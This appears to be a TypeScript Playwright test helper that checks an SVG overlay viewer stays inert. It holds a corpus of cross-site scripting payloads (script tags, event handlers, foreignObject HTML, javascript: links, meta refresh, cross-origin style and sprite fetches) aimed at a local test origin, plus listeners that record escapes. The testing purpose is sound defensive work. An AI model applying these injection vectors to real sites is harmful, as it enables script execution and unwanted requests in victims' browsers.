/**
 * Overlay markup that tries to act, for any test that shows backend SVG: the
 * viewer on its own, or a whole screen whose backend answers this markup.
 * Every case points at a foreign origin (startForeignOrigin) that answers
 * with content that would act if it were ever loaded; the viewer must stay
 * inert: no script, no request, no navigation.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Frame, Page, Request } from 'playwright-core';

/** Text every payload prints or shows, so a leak is recognised wherever it surfaces. */
const XSS_MARK = 'XSS-OVERLAY';

// What a payload does once it runs: every sign a test can see from outside.
function act(name: string): string {
  return `window.xssRan='${name}';document.title='${XSS_MARK}';console.log('${XSS_MARK} ${name}');alert('${XSS_MARK} ${name}')`;
}

const PIXEL_GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

export interface XssCase {
  name: string;
  markup: string;
}

/** One case per way in; foreign is an origin like http://127.0.0.1:41235. */
export function overlayXssCorpus(foreign: string): XssCase[] {
  return [
    { name: 'script', markup: `<script>${act('script')}</script><script href="${foreign}/xss/script.js"></script>` },
    {
      name: 'onload/onerror handlers',
      markup:
        `<svg onload="${act('svg-onload')}"><rect width="1" height="1"/></svg>` +
        `<image href="${PIXEL_GIF}" width="1" height="1" onload="${act('image-onload')}"/>` +
        `<image href="data:," width="1" height="1" onerror="${act('image-onerror')}"/>` +
        `<animate attributeName="x" dur="1ms" onbegin="${act('animate-onbegin')}"/>`,
    },
    {
      name: 'foreignObject with HTML',
      markup:
        `<foreignObject x="0" y="0" width="200" height="100"><div xmlns="http://www.w3.org/1999/xhtml">` +
        `<img src="${foreign}/xss/fo.png" onerror="${act('fo-img-onerror')}"/>` +
        `<iframe src="${foreign}/xss/fo-frame.html"></iframe>` +
        `<form action="${foreign}/xss/fo-form" method="post"><button type="submit" autofocus>Enviar</button></form>` +
        `<script>${act('fo-script')}</script>` +
        `<link rel="stylesheet" href="${foreign}/xss/fo.css"/>` +
        `</div></foreignObject>`,
    },
    { name: 'external image', markup: `<image href="${foreign}/xss/image.png" x="0" y="0" width="50" height="50"/>` },
    {
      name: 'javascript: and foreign links',
      markup:
        `<a href="javascript:${act('js-link')}"><rect class="xss-link" x="300" y="0" width="100" height="100" fill="blue"/></a>` +
        `<a href="${foreign}/xss/link-top" target="_top"><rect class="xss-link" x="0" y="200" width="80" height="100" fill="blue"/></a>` +
        // a link that only navigates its own frame, which a sandbox allows
        `<a href="${foreign}/xss/link-self"><rect class="xss-link" x="150" y="0" width="100" height="100" fill="blue"/></a>`,
    },
    // <meta> breaks out of the svg into the HTML body, where a refresh still counts.
    { name: 'meta refresh', markup: `<meta http-equiv="refresh" content="0;url=${foreign}/xss/refresh.html">` },
    { name: '<use href> to another origin', markup: `<use href="${foreign}/xss/sprite.svg#shape"/>` },
    {
      name: 'style sheet fetching',
      markup:
        `<style>@import url("${foreign}/xss/import.css"); .xss-paint { fill: url("${foreign}/xss/paint.svg#p"); }</style>` +
        `<rect class="xss-paint" x="0" y="120" width="20" height="20"/>` +
        `<rect x="30" y="120" width="20" height="20" style="filter: url(${foreign}/xss/filter.svg#f); mask: url(${foreign}/xss/mask.svg#m)"/>`,
    },
  ];
}

/** Where the corpus's links lie in a 400 × 300 drawing, for a test that tries to follow them. */
export const XSS_LINK_POINTS = [
  { x: 350, y: 50 },
  { x: 40, y: 250 },
  { x: 200, y: 50 },
] as const;

/** Every case in one drawing, as a backend answer might carry it. */
export function overlayXssMarkup(foreign: string): string {
  return overlayXssCorpus(foreign)
    .map((c) => c.markup)
    .join('');
}

/** A harmless overlay: one pole line (x 100, y 20 to 280) and one sand outline (x 200 to 380, y 150 to 280) on 400 × 300. */
export const BENIGN_OVERLAY =
  '<polyline class="pole-line" points="100,20 100,280" marker-end="url(#pole-end)"/>' +
  '<polygon class="sand-line" points="200,150 380,150 380,280 200,280" marker-start="url(#sand-vertex)"/>';

export interface ForeignOrigin {
  origin: string;
  /** Every path that reached it. */
  hits: string[];
  close(): Promise<void>;
}

// Answers with what would act if loaded: a page and a script that set the flag.
const HOSTILE_PAGE = `<!doctype html><script>${act('foreign-page')}</script>`;

/** A second origin on 127.0.0.1 that records every request it gets. */
export async function startForeignOrigin(): Promise<ForeignOrigin> {
  const hits: string[] = [];
  const server = http.createServer((req, res) => {
    hits.push(`${req.method} ${req.url}`);
    const js = req.url?.endsWith('.js');
    res.writeHead(200, { 'content-type': js ? 'text/javascript' : 'text/html' }).end(js ? act('foreign-script') : HOSTILE_PAGE);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    hits,
    close: () =>
      new Promise((resolve) => {
        // A page that did reach it may still hold a connection open.
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

export interface Escapes {
  /** Requests to the foreign origin, or from any frame but the app's own page, that reached the network. */
  requests: string[];
  dialogs: string[];
  /** Console lines and page errors that carry the payloads' mark. */
  marked: string[];
  /** Documents the page itself started loading after watching began. */
  navigations: string[];
}

// Chromium's reasons for refusing a load before sending it, as Playwright reports them.
const REFUSED = new Set(['csp', 'origin', 'net::ERR_BLOCKED_BY_CSP']);

/**
 * Records on a page every sign that overlay markup escaped. Start it once the
 * app's page has loaded (in-app route changes do not count as navigations);
 * read it once the overlay is known to be drawn.
 */
export function watchForEscapes(page: Page, foreign: string): { escapes: () => Escapes } {
  const escapes: Escapes = { requests: [], dialogs: [], marked: [], navigations: [] };
  const frameOf = (r: Request) => {
    try {
      return r.frame();
    } catch {
      // a service worker's request has no frame; it is not the overlay's
      return null;
    }
  };
  const fromOverlay = (r: Request) => {
    const frame = frameOf(r);
    return r.url().startsWith(foreign) || (frame !== null && frame !== page.mainFrame());
  };
  // The browser reports a load that the page's policy or origin checks refuse
  // as a request that fails, blocked, before it is sent; only one that was
  // answered or failed on the network left.
  page.on('response', (r) => {
    if (fromOverlay(r.request())) escapes.requests.push(`${r.request().method()} ${r.url()}`);
  });
  page.on('requestfailed', (r) => {
    if (fromOverlay(r) && !REFUSED.has(r.failure()?.errorText ?? '')) {
      escapes.requests.push(`${r.method()} ${r.url()} (${r.failure()?.errorText})`);
    }
  });
  page.on('dialog', (d) => {
    escapes.dialogs.push(`${d.type()}: ${d.message()}`);
    void d.dismiss().catch(() => undefined);
  });
  page.on('console', (m) => {
    if (m.text().includes(XSS_MARK)) escapes.marked.push(m.text());
  });
  page.on('pageerror', (e) => {
    if (String(e.message).includes(XSS_MARK)) escapes.marked.push(e.message);
  });
  // A document request of the page itself; the app's own route changes make none.
  page.on('request', (r) => {
    if (r.isNavigationRequest() && frameOf(r) === page.mainFrame()) escapes.navigations.push(r.url());
  });
  return { escapes: () => ({ ...escapes }) };
}

/** What a payload left in the overlay's own document, if it ever ran there. */
export async function payloadTraces(frame: Frame): Promise<{ ran: unknown; title: string; url: string }> {
  return {
    ran: await frame.evaluate('window.xssRan'),
    title: await frame.evaluate('document.title'),
    url: frame.url(),
  };
}

/** No trace of a payload: what payloadTraces gives for an overlay that stayed inert. */
export const NO_TRACES = { ran: undefined, title: '', url: 'about:srcdoc' };
